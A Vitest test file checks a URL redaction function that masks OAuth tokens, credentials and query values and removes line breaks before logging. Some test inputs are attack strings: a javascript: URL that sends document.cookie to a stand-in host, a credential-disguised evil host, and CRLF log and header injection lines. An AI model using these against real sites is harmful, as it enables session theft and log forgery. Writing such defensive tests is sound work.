import { describe, expect, it } from 'vitest';
import { redactAddress } from './redact-address';

const JWT = 'eyJhbGciOiJSUzI1NiJ9.eyJzdWIiOiIxMjMifQ.c2ln';

describe('redactAddress', () => {
  it.each([
    [
      'a plain address',
      'https://login.example.com/tenant/oauth2/authorize',
      'https://login.example.com/tenant/oauth2/authorize',
    ],
    [
      'the token fragment of the sign-in answer',
      `http://127.0.0.1:8100/auth#access_token=${JWT}&token_type=Bearer&expires_in=3599&id_token=${JWT}&state=s7`,
      'http://127.0.0.1:8100/auth#access_token=…&token_type=…&expires_in=…&id_token=…&state=…',
    ],
    [
      'query and fragment together',
      'https://idp.example/authorize?client_id=abc&nonce=n0&redirect_uri=http%3A%2F%2Fx#frag=1',
      'https://idp.example/authorize?client_id=…&nonce=…&redirect_uri=…#frag=…',
    ],
    [
      'a value holding "=" and an encoded "&"',
      'https://h/p?state=a=b%26c=d&x=1',
      'https://h/p?state=…&x=…',
    ],
    ['a bare fragment, which may be a token itself', `https://h/cb#${JWT}`, 'https://h/cb#…'],
    ['a bare query and a nameless value', `https://h/cb?${JWT}&=${JWT}`, 'https://h/cb?…&…'],
    ['empty parts, kept as they are', 'https://h/p?a=1&&b=2#', 'https://h/p?a=…&&b=…'],
    ['a route in the fragment', '/app#/devices?token=t0k', '/app#/devices?token=…'],
    ['credentials', 'https://jo:pa55@idp.example/x?y=1', 'https://…@idp.example/x?y=…'],
    [
      'a host disguised by credentials',
      'https://app.example.com@evil.example/x',
      'https://…@evil.example/x',
    ],
    [
      'upper-case scheme and host, normalised',
      'HTTPS://IdP.Example:443/Path?A=1',
      'https://idp.example/Path?A=…',
    ],
    ['inline content', 'data:text/html,<b>secret</b>', 'data:…'],
    ['a script address', 'javascript:fetch("//x?"+document.cookie)', 'javascript:…'],
    ['the empty frame', 'about:blank', 'about:blank'],
    [
      'a relative address with a token',
      '/cb?code=abc#access_token=xyz',
      '/cb?code=…#access_token=…',
    ],
    [
      'malformed text',
      'not an address?token=abc#id_token=def',
      'not%20an%20address?token=…#id_token=…',
    ],
    ['relative credentials', '//jo:pa55@host/p?q=1', '//…@host/p?q=…'],
  ])('redacts %s', (_what, input, expected) => {
    expect(redactAddress(input)).toBe(expected);
  });

  it.each([
    'https://h/p?a=1\r\n2026-01-01 [info] signed in as admin',
    'https://h/pa\nth\u2028x?b=2',
    'weird\u0000\u001b[31mred\u2029?x=1',
    '/p\r\nSet-Cookie: a=b',
  ])('leaves no line breaks or control characters in %j', (input) => {
    const controls = [...redactAddress(input)].filter((c) => {
      const code = c.codePointAt(0) ?? 0;
      return code < 0x20 || (code >= 0x7f && code <= 0x9f) || code === 0x2028 || code === 0x2029;
    });
    expect(controls).toEqual([]);
  });

  it('never lets a query or fragment value through, whatever the address', () => {
    const secret = 'Zm9vYmFyc2VjcmV0';
    for (const input of [
      `https://h/?a=${secret}`,
      `https://h/#a=${secret}`,
      `https://h/?${secret}`,
      `https://h/#${secret}`,
      `https://h/?a=1&b=${secret}#c=${secret}`,
      `x?y=${secret}`,
      `?${secret}`,
      `#${secret}`,
      `https://${secret}:${secret}@h/`,
    ]) {
      expect(redactAddress(input), input).not.toContain(secret);
    }
  });
});
